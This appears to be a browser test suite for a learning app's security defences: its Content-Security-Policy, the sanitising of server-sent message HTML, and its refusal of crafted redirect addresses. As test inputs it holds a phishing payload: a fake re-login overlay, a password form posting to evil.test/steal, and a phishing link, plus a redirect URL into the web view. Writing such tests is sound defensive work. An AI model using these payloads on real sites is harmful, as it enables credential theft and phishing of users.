import { describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { builtFile, consentRecord, control, phonePerTest, shot, signedInStorage, stored, visiblePageOf } from './harness'

// The app's defences as a browser applies them: the Content-Security-Policy the built page
// carries, and server markup as the sanitiser leaves it.

interface Violation {
  directive: string
  blocked: string
}

/** Records every policy violation of the page from before its first script. */
async function watchViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: Violation[] = []
    ;(window as unknown as { violations: Violation[] }).violations = seen
    document.addEventListener('securitypolicyviolation', (e) => seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }))
  })
}

const violations = (page: Page) => page.evaluate(() => (window as unknown as { violations: Violation[] }).violations)

describe('the Content-Security-Policy', () => {
  const openTestPhone = phonePerTest()

  it('lets a signed-in learner walk the four tabs without one violation, and refuses an inline script and a foreign request', async () => {
    const phone = await openTestPhone({ localStorage: await signedInStorage('graded', 'graded123') })
    const { page } = phone
    await watchViolations(page)
    await phone.goto('/#/pages/index/index')
    await visiblePageOf(page, 'pages/index/index').waitFor({ timeout: 8000 })
    for (const [tab, route] of [[1, 'pages/advance/advance'], [2, 'pages/explore/explore'], [3, 'pages/mine/mine']] as const) {
      await page.getByTestId(`tab-${tab}`).tap()
      await visiblePageOf(page, route).waitFor()
    }
    await page.waitForLoadState('networkidle')
    expect(await violations(page)).toEqual([])
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    expect(policy).toContain("script-src 'self'")
    expect(policy).toContain("object-src 'none'")

    const ran = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.inlineScriptRan = true'
      document.head.append(script)
      await new Promise((resolve) => setTimeout(resolve, 50))
      return (window as unknown as { inlineScriptRan?: boolean }).inlineScriptRan ?? false
    })
    expect(ran).toBe(false)

    // Another origin of the same server: without the policy the request would reach it.
    const foreign = phone.baseURL.replace('127.0.0.1', 'localhost') + '/api/health'
    await control.clearLog()
    const outcome = await page.evaluate((url) => fetch(url).then(() => 'sent', (e: Error) => `refused: ${e.name}`), foreign)
    expect(outcome).toBe('refused: TypeError')
    expect(await violations(page)).toEqual([
      { directive: 'script-src-elem', blocked: 'inline' },
      { directive: 'connect-src', blocked: foreign },
    ])
    expect(await control.log('/api/health')).toEqual([])
    // Both refusals reach the console as well, and only they.
    const reported: string[] = []
    await expect
      .poll(() => {
        reported.push(...phone.takePolicyViolations())
        return [...new Set(reported.map((line) => (/inline script/i.test(line) ? 'script-src-elem' : /connect/i.test(line) ? 'connect-src' : line)))]
      })
      .toEqual(['script-src-elem', 'connect-src'])
    expect(phone.pageErrors).toEqual([])
  })

  it("loads the recorder's worklet from the app's own files and refuses one from a blob: address", async () => {
    const worklet = builtFile('src/platform/browser/pcm-tap.worklet.js')
    const phone = await openTestPhone({ path: '/' })
    const outcome = await phone.page.evaluate(async (file) => {
      const ctx = new AudioContext()
      const own = await ctx.audioWorklet.addModule(`./${file}`).then(() => 'loaded', (e: Error) => e.name)
      const blob = URL.createObjectURL(new Blob(['registerProcessor("x", class extends AudioWorkletProcessor { process() { return true } })'], { type: 'text/javascript' }))
      const fromBlob = await ctx.audioWorklet.addModule(blob).then(() => 'loaded', () => 'refused')
      await ctx.close()
      return { own, fromBlob }
    }, worklet)
    expect(outcome).toEqual({ own: 'loaded', fromBlob: 'refused' })
  })
})

describe('server markup', () => {
  const openTestPhone = phonePerTest()

  const HOSTILE =
    '<style>.lx-tabbar{display:none} body{background:red}</style>' +
    '<p data-testid="hostile-banner" style="position:fixed;inset:0;z-index:9999;background:url(https://evil.test/x.png);color:#c00">请重新登录</p>' +
    '<form action="https://evil.test/steal"><input name="password" placeholder="密码"><button>提交</button></form>' +
    '<p><a data-testid="hostile-link" href="https://evil.test/phish" target="_self">点此查看</a></p>' +
    '<img data-testid="hostile-picture" src="https://pictures.test/p.png" alt="">'

  it('a message cannot restyle the app, cover it, ask for the password or lead its window away', async () => {
    const phone = await openTestPhone({ locale: 'zh-CN', localStorage: await signedInStorage('demo', 'demo1234') })
    const { page, context } = phone
    const pictureRequests: Array<string | undefined> = []
    await context.route('https://pictures.test/**', async (route) => {
      pictureRequests.push(await route.request().headerValue('referer') ?? undefined)
      await route.fulfill({ status: 204 })
    })
    await context.route('https://evil.test/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>elsewhere</p>' }))
    await control.script('GET', '/api/system/msg/message/my/pageQuery', {
      body: {
        code: 200,
        msg: 'ok',
        data: { records: [{ msgId: 'MSG-X', title: '安全通知', content: HOSTILE, sendTime: '2026-07-16 09:00:00', msgType: 'SYSTEM', isRead: false }], total: 1 },
      },
    })
    await control.script('POST', '/api/system/msg/message/my/read/MSG-X', { body: { code: 200, msg: 'ok', data: null } })
    await phone.goto('/#/pages/message/message-center')
    await page.locator('[data-testid="message-item"][data-msg-id="MSG-X"]').tap({ timeout: 8000 })
    const shown = visiblePageOf(page, 'pages/message/message-detail').getByTestId('message-detail-html')
    await shown.getByTestId('hostile-link').waitFor()
    await shot(page, 'security-hostile-message')

    expect(await shown.locator('style, form, input, button').count()).toBe(0)
    expect(await page.evaluate(() => document.querySelectorAll('style').length)).toBe(0)
    const banner = shown.getByTestId('hostile-banner')
    expect(await banner.getAttribute('style')).toBe('color: #c00')
    expect(await banner.evaluate((el) => getComputedStyle(el).position)).toBe('static')
    const link = shown.getByTestId('hostile-link')
    expect(await link.getAttribute('target')).toBe('_blank')
    expect((await link.getAttribute('rel'))?.split(' ').sort()).toEqual(['noopener', 'noreferrer'])
    expect(await shown.getByTestId('hostile-picture').getAttribute('referrerpolicy')).toBe('no-referrer')
    await expect.poll(() => pictureRequests).toEqual([undefined])

    const [opened] = await Promise.all([context.waitForEvent('page'), link.tap()])
    await opened.waitForLoadState()
    expect(opened.url()).toBe('https://evil.test/phish')
    expect(await opened.evaluate(() => window.opener)).toBeNull()
    // The app's own window stays where it was.
    expect(await page.evaluate(() => location.hash)).toMatch(/^#\/pages\/message\/message-detail\?msgId=MSG-X/)
    await opened.close()
    expect(phone.pageErrors).toEqual([])
  })
})

describe('crafted return addresses', () => {
  const openTestPhone = phonePerTest()
  // The web view with a foreign page: what the return address of an attack names.
  const INTO_WEB_VIEW = '/pages/webview/webview?url=' + encodeURIComponent('https://evil.test/phish')

  /** Records every request the phone makes to the foreign host, and answers it with a page. */
  async function watchForeign(context: BrowserContext): Promise<string[]> {
    const seen: string[] = []
    await context.route('https://evil.test/**', async (route) => {
      seen.push(route.request().url())
      await route.fulfill({ contentType: 'text/html', body: '<p>phish</p>' })
    })
    return seen
  }

  it("a page's back with a from into the web view stays in the app", async () => {
    const phone = await openTestPhone({ locale: 'zh-CN', localStorage: await signedInStorage('graded', 'graded123') })
    const { page, context } = phone
    const foreign = await watchForeign(context)
    await phone.goto(`/#/pages/advance/score-history?from=${encodeURIComponent(INTO_WEB_VIEW)}`)
    await visiblePageOf(page, 'pages/advance/score-history').getByTestId('nav-back').tap({ timeout: 8000 })
    await page.waitForFunction(() => !location.hash.startsWith('#/pages/advance/score-history'))
    await shot(page, 'security-crafted-from')
    expect(await page.evaluate(() => location.hash.split('?')[0])).not.toBe('#/pages/webview/webview')
    expect(await page.locator('iframe').count()).toBe(0)
    expect(foreign).toEqual([])
    expect(phone.pageErrors).toEqual([])
  })

  it('a kept redirect_url into the web view is passed over after the sign-in', async () => {
    const localStorage = stored({ hasSelectedLanguage: true, appLanguage: 'zh', privacy_consent_record: consentRecord(), redirect_url: INTO_WEB_VIEW })
    const phone = await openTestPhone({ locale: 'zh-CN', localStorage, path: '/#/pages/login/login' })
    const { page, context } = phone
    const foreign = await watchForeign(context)
    await page.getByTestId('login-username').fill('graded')
    await page.getByTestId('login-password').fill('graded123')
    await page.getByTestId('login-agree-box').tap()
    await page.getByTestId('login-submit').tap()
    await visiblePageOf(page, 'pages/index/index').waitFor({ timeout: 15000 })
    expect(await page.locator('iframe').count()).toBe(0)
    expect(foreign).toEqual([])
    expect(phone.pageErrors).toEqual([])
  })
})
